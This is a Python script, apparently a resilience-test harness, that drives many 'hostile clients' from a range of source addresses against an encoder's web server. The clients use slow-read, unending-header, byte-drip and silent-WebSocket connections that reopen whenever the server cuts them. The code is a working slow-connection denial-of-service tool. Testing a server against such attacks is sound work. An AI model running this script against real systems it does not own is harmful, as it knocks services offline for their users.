#!/usr/bin/env python3
"""Hostile clients of the encoder's web server, for slow_reader_attack.sh.

  slow_reader_attack.py <server address> <port> <first source> <sources> <kind>=<count> ...

Each kind runs <count> connections from each of <sources> addresses counted
up from <first source> (10.9.1.1, 10.9.1.2, ...); every connection opens
again a moment after the server cuts it. Kinds:
  slow   GET /css/styles.css with a 2 KB receive window, read 1 byte a second
         (and opened again once the server's deadline has passed)
  half   a head that never ends
  drip   a whole head sent a byte per 0.5 s, its reply read at once
  ws     a WebSocket upgrade that then stays silent
Runs until SIGTERM; prints per kind the connections made, and the bytes the
slow readers read.
"""
import ipaddress
import select
import signal
import socket
import sys
import threading
import time

stop = threading.Event()
made = {}
slow_bytes = 0
made_lock = threading.Lock()


def head(server, port, path, extra=""):
    return (f"GET {path} HTTP/1.1\r\nHost: {server}:{port}\r\nUser-Agent: slow-reader\r\n{extra}\r\n").encode()


def connect(server, port, source, window=None):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    # The window is set before connecting, so the handshake announces it.
    if window:
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, window)
    s.bind((source, 0))
    s.settimeout(120)
    s.connect((server, port))
    return s


def cut(s, wait_ms=0):
    """Whether the server has closed or reset s, without reading what it sent."""
    poller = select.poll()
    poller.register(s, select.POLLRDHUP)
    return bool(poller.poll(wait_ms))


# The server's deadline for the style sheet is about 38 s. A reader cannot see
# it pass: the server's close waits in its socket behind the bytes still
# unsent, which a reader at 1 byte a second takes hours to reach. So a reader
# counts itself cut once the deadline has passed, and opens again.
CUT_AFTER = 40


def slow(s, server, port):
    global slow_bytes
    s.sendall(head(server, port, "/css/styles.css"))
    opened = time.monotonic()
    while not stop.is_set() and time.monotonic() - opened < CUT_AFTER:
        if cut(s) or not s.recv(1):
            return
        with made_lock:
            slow_bytes += 1
        time.sleep(1)


def half(s, server, port):
    s.sendall(head(server, port, "/")[:-20])
    while not stop.is_set() and s.recv(4096):
        pass


def drip(s, server, port):
    for byte in head(server, port, "/"):
        if stop.is_set():
            return
        s.sendall(bytes([byte]))
        time.sleep(0.5)
    while not stop.is_set() and s.recv(65536):
        pass


def ws(s, server, port):
    s.sendall(head(server, port, "/websocket/",
                   f"Origin: http://{server}:{port}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
                   "Sec-WebSocket-Version: 13\r\nSec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\n"))
    # Silent: never reads, so pings and values pile up in the socket buffers.
    while not stop.is_set() and not cut(s, 1000):
        pass


KINDS = {"slow": (slow, 2048), "half": (half, None), "drip": (drip, None), "ws": (ws, None)}


def client(kind, server, port, source):
    action, window = KINDS[kind]
    while not stop.is_set():
        try:
            with connect(server, port, source, window) as s:
                with made_lock:
                    made[kind] = made.get(kind, 0) + 1
                action(s, server, port)
        except OSError:
            pass
        stop.wait(0.2)


def main():
    server, port, first, sources = sys.argv[1], int(sys.argv[2]), ipaddress.ip_address(sys.argv[3]), int(sys.argv[4])
    signal.signal(signal.SIGTERM, lambda *_: stop.set())
    threads = []
    for spec in sys.argv[5:]:
        kind, count = spec.split("=")
        for n in range(sources):
            for _ in range(int(count)):
                t = threading.Thread(target=client, args=(kind, server, port, str(first + n)), daemon=True)
                t.start()
                threads.append(t)
    while not stop.wait(1):
        pass
    print(" ".join(f"{kind}={n}" for kind, n in sorted(made.items())), "connections made,",
          slow_bytes, "bytes read by the slow readers", flush=True)


if __name__ == "__main__":
    main()
